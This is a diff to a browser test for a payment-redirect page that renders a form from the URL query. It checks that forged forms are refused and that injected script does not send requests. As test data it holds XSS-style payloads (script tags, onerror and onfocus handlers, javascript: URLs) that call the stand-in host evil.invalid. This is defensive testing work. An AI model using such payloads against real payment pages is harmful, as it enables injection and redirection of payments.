@@ -13,36 +13,44 @@ function form({ action = ACTION, method = "POST", extra = "" } = {}): string {
   return `<form method=${method} action=${quoted(action)}>${inputs.join("")}<input type=submit hidden>${extra}</form>`;
 }
 
-journey("the payment page submits a good form unchanged, and no other", async ({ page, sandbox }) => {
-  const sent: { url: string; method: string; fields: object }[] = [];
-  await page.route(/^https:/, (route) => {
-    const request = route.request();
-    const fields = Object.fromEntries(new URLSearchParams(request.postData() ?? ""));
-    sent.push({ url: request.url(), method: request.method(), fields });
-    return route.fulfill({ body: "paid" });
-  });
-  const open = (query: string) => page.goto(`${sandbox.current.url}/pay.html?${query}`);
-  const attack = "fetch('https://evil.invalid/')";
-  const refused = [
-    "",
-    form({ action: "https://evil.invalid/gateway" }),
-    form({ action: "https://pay.sandbox.invalid@evil.invalid/gateway" }),
-    form({ action: `${GATEWAY}/../elsewhere` }),
-    form({ action: `javascript:${attack}` }),
-    form({ method: "GET" }),
-    form({ extra: "<textarea name=note></textarea>" }),
-    form({ extra: `<input type=hidden onfocus="${attack}">` }),
-    `${form()}<script>${attack}</script>`,
-    `<img src=x onerror="${attack}">${form()}`,
-  ];
+journey(
+  "the payment page submits a good form unchanged and runs nothing beside it, and no other form",
+  async ({ page, sandbox }) => {
+    const sent: { url: string; method: string; fields: object }[] = [];
+    await page.route(/^https:/, (route) => {
+      const request = route.request();
+      const fields = Object.fromEntries(new URLSearchParams(request.postData() ?? ""));
+      sent.push({ url: request.url(), method: request.method(), fields });
+      return route.fulfill({ body: "paid" });
+    });
+    const open = (query: string) => page.goto(`${sandbox.current.url}/pay.html?${query}`);
+    const attack = "fetch('https://evil.invalid/')";
+    const refused = [
+      "",
+      form({ action: "https://evil.invalid/gateway" }),
+      form({ action: "https://pay.sandbox.invalid@evil.invalid/gateway" }),
+      form({ action: `${GATEWAY}/../elsewhere` }),
+      form({ action: `javascript:${attack}` }),
+      form({ method: "GET" }),
+      form({ extra: "<textarea name=note></textarea>" }),
+    ];
 
-  for (const query of [...refused.map(encodeURIComponent), "%E0%A4%A"]) {
-    await open(query);
-    expect(await page.locator("h1, form").allTextContents(), query).toEqual(["支付跳转中..."]);
-  }
-  expect(sent).toEqual([]);
+    for (const query of [...refused.map(encodeURIComponent), "%E0%A4%A"]) {
+      await open(query);
+      expect(await page.locator("h1, form").allTextContents(), query).toEqual(["支付跳转中..."]);
+    }
+    expect(sent).toEqual([]);
 
-  await open(encodeURIComponent(form()));
-  await page.waitForURL(ACTION);
-  expect(sent).toEqual([{ url: ACTION, method: "POST", fields: FIELDS }]);
-});
+    const accepted = [
+      form(),
+      form({ extra: `<input type=hidden onfocus="${attack}">` }),
+      `${form()}<script>document.forms[0].submit();${attack}</script>`,
+      `<img src=x onerror="${attack}">${form()}`,
+    ];
+    for (const query of accepted) {
+      await open(encodeURIComponent(query));
+      await page.waitForURL(ACTION);
+      expect(sent.splice(0), query).toEqual([{ url: ACTION, method: "POST", fields: FIELDS }]);
+    }
+  },
+);
